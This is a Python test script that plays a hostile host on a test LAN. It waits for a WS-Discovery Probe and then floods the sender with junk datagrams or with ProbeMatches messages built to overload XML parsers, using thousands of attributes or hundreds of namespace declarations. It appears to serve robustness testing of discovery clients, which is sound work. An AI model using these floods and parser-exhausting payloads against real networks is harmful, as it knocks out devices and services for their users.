#!/usr/bin/env python3
"""A hostile host on the test LAN: waits for a WS-Discovery Probe on the multicast group, then
floods the probe's source address and port with datagrams for a while.

    wsdd_flooder.py LOCAL_ADDRESS KIND DELAY SECONDS [--report-after N] [--rate PER_SECOND]
                    [--size BYTES]

KIND "junk": 1,400-byte datagrams of no protocol at all; "lookalike": 8,000-byte datagrams that
name a ProbeMatches element but are no message; "related": the same, with a RelatesTo naming the
Probe's own MessageID, as a host that read the Probe can write; "storm": 65,000-byte
ProbeMatches messages without a match whose Envelope start tag carries as many attributes of
distinct names as fit (about 7,700); "declarations": 65,000-byte ProbeMatches messages that name
a device at LOCAL_ADDRESS, whose Envelope, Body, ProbeMatches and ProbeMatch declare 500
namespace prefixes each around as many empty elements as fit. --size sets the look-alikes', the
storms' and the declarations' size. DELAY
seconds pass between the Probe and the flood. Prints "ready" once it listens, "probe <address>
<port>" when the Probe arrives, "flooded <count>" once it has sent N datagrams (--report-after)
and "sent <count>" at the end. --rate bounds the datagrams a second (0: as fast as it can).
"""

import argparse
import re
import socket
import struct
import time

GROUP = "239.255.255.250"
PORT = 3702


def storm(size):
    head = (b'<e:Envelope xmlns:e="http://www.w3.org/2003/05/soap-envelope" '
            b'xmlns:d="http://schemas.xmlsoap.org/ws/2005/04/discovery"')
    tail = b"><e:Body><d:ProbeMatches/></e:Body></e:Envelope>"
    attributes = []
    room = size - len(head) - len(tail)
    index = 0
    while True:
        attribute = b' a%x=""' % index
        if room < len(attribute):
            break
        attributes.append(attribute)
        room -= len(attribute)
        index += 1
    return head + b"".join(attributes) + tail


def declarations(size, local):
    declared = b"".join(b' xmlns:p%d="urn:p%d"' % (i, i) for i in range(500))
    head = (b'<e:Envelope xmlns:e="http://www.w3.org/2003/05/soap-envelope" '
            b'xmlns:d="http://schemas.xmlsoap.org/ws/2005/04/discovery" '
            b'xmlns:a="http://schemas.xmlsoap.org/ws/2004/08/addressing" xmlns:z="urn:z"'
            + declared + b"><e:Body" + declared + b"><d:ProbeMatches" + declared
            + b"><d:ProbeMatch" + declared
            + b"><a:EndpointReference><a:Address>urn:uuid:1-02aabbccddee</a:Address>"
            + b"</a:EndpointReference><d:XAddrs>http://" + local.encode()
            + b"/onvif/device_service</d:XAddrs>")
    tail = b"</d:ProbeMatch></d:ProbeMatches></e:Body></e:Envelope>"
    return head + b"<z:a/>" * max(0, (size - len(head) - len(tail)) // 6) + tail


def payload(kind, size, probe, local):
    if kind == "junk":
        return b"x" * 1400
    if kind == "storm":
        return storm(size or 65000)
    if kind == "declarations":
        return declarations(size or 65000, local)
    head = b"<env:Envelope><env:Header>"
    if kind == "related":
        found = re.search(rb"MessageID>\s*([^<\s]+)\s*<", probe)
        head += b"<wsa:RelatesTo>" + (found.group(1) if found else b"") + b"</wsa:RelatesTo>"
    head += b"</env:Header><env:Body><d:ProbeMatches>"
    return head + b"y" * max(0, (size or 8000) - len(head))


def main():
    parser = argparse.ArgumentParser()
    parser.add_argument("local")
    parser.add_argument("kind", choices=["junk", "lookalike", "related", "storm", "declarations"])
    parser.add_argument("delay", type=float)
    parser.add_argument("seconds", type=float)
    parser.add_argument("--report-after", type=int, default=0)
    parser.add_argument("--rate", type=float, default=0)
    parser.add_argument("--size", type=int, default=0)
    args = parser.parse_args()
    local, kind, delay, seconds = args.local, args.kind, args.delay, args.seconds
    listener = socket.socket(socket.AF_INET, socket.SOCK_DGRAM)
    listener.setsockopt(socket.SOL_SOCKET, socket.SO_REUSEADDR, 1)
    listener.bind(("", PORT))
    listener.setsockopt(socket.IPPROTO_IP, socket.IP_ADD_MEMBERSHIP,
                        struct.pack("4s4s", socket.inet_aton(GROUP), socket.inet_aton(local)))
    listener.settimeout(60)
    print("ready", flush=True)
    while True:
        data, source = listener.recvfrom(65536)
        if b"Probe" in data:
            break
    print("probe %s %d" % source, flush=True)
    # The point: the flood comes DELAY seconds into the search.
    time.sleep(delay)
    sender = socket.socket(socket.AF_INET, socket.SOCK_DGRAM)
    sender.bind((local, 0))
    datagram = payload(kind, args.size, data, local)
    burst = 256 if args.rate <= 0 else max(1, int(args.rate / 100))
    sent = 0
    reported = args.report_after <= 0
    start = time.monotonic()
    end = start + seconds
    while time.monotonic() < end:
        for _ in range(burst):
            try:
                sender.sendto(datagram, source)
                sent += 1
            except OSError:
                pass  # a full send queue: go on
        if not reported and sent >= args.report_after:
            reported = True
            print("flooded %d" % sent, flush=True)
        if args.rate > 0:
            ahead = start + sent / args.rate - time.monotonic()
            if ahead > 0:
                # The point: hold the asked rate.
                time.sleep(ahead)
    print("sent %d" % sent, flush=True)


if __name__ == "__main__":
    main()
